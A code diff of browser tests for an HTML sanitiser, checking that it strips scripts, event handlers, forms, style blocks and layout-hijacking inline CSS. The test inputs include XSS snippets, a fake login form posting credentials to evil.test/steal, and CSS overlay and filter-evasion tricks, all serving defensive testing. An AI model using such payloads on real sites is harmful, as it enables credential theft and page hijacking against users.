@@ -168,8 +168,8 @@ test.describe('top search', () => {
 })
 
 test.describe('SafeHtml sanitiser in the browser', () => {
-  test('drops scripts, handlers and every link but web, mail and phone', async ({ page }) => {
-    // The sanitiser module as it ships, bundled for the page on its own.
+  /** The sanitiser module as it ships, bundled for the page on its own; answers the page's sanitising call. */
+  async function loadSanitiser(page: Page) {
     const output = (await build({
       configFile: false,
       logLevel: 'silent',
@@ -185,12 +185,16 @@ test.describe('SafeHtml sanitiser in the browser', () => {
     })) as Rolldown.RolldownOutput[]
     await page.goto('/#/ipdeny')
     await page.addScriptTag({ content: output[0].output[0].code })
-    const clean = (html: string) =>
+    return (html: string) =>
       page.evaluate(
         (dirty) =>
           (window as unknown as { safeHtml: { sanitizeHtml(h: string): string } }).safeHtml.sanitizeHtml(dirty),
         html,
       )
+  }
+
+  test('drops scripts, handlers and every link but web, mail and phone', async ({ page }) => {
+    const clean = await loadSanitiser(page)
 
     expect(await clean('<p>第一条<b>加粗</b></p><script>alert(1)</script><img src="x.png" onerror="alert(2)">')).toBe(
       '<p>第一条<b>加粗</b></p><img src="x.png">',
@@ -207,5 +211,37 @@ test.describe('SafeHtml sanitiser in the browser', () => {
       const html = await clean(`<a href="${href}">链接</a>`)
       expect(html).toBe(kept === null ? '<a>链接</a>' : `<a href="${kept}">链接</a>`)
     }
+  })
+
+  test('drops forms with their controls and style blocks, and keeps of inline style its typography only', async ({
+    page,
+  }) => {
+    const clean = await loadSanitiser(page)
+    const cases = [
+      [
+        '<form action="https://evil.test/steal" method="post">账号<input name="u"><input type="password" name="p"><button formaction="https://evil.test">登录</button></form>',
+        '账号登录',
+      ],
+      ['<p>类型<select><option>甲</option></select><textarea>说明</textarea></p>', '<p>类型甲说明</p>'],
+      ['<style>.head { display: none }</style><p>正文</p>', '<p>正文</p>'],
+      ['<p class="van-overlay">正文</p>', '<p>正文</p>'],
+      [
+        '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">盖住全屏</div>',
+        '<div style="background-color: rgb(255, 255, 255);">盖住全屏</div>',
+      ],
+      [
+        '<p style="color: red; text-align: center; font-size: 18px; font-weight: bold; margin: 0 auto; POSITION: absolute; top: 0; transform: scale(9)">标题</p>',
+        '<p style="color: red; text-align: center; font-size: 18px; font-weight: bold; margin: 0px auto;">标题</p>',
+      ],
+      ['<p style="pos/**/ition: fixed; posit\\ion: fixed; z-index: 1">x</p>', '<p>x</p>'],
+      ['<p style="background: url(https://evil.test/t.png); color: blue">x</p>', '<p style="color: blue;">x</p>'],
+      ['<span style="--x: fixed; width: 100vw; height: 100vh; float: left">x</span>', '<span>x</span>'],
+      [
+        '<img src="https://www.example.test/a.png" width="300" alt="图" style="position: fixed">',
+        '<img src="https://www.example.test/a.png" width="300" alt="图">',
+      ],
+      ['<p style="font: bold 14px serif">x</p>', '<p style="font: bold 14px serif;">x</p>'],
+    ] as const
+    for (const [dirty, expected] of cases) expect(await clean(dirty)).toBe(expected)
   })
 })
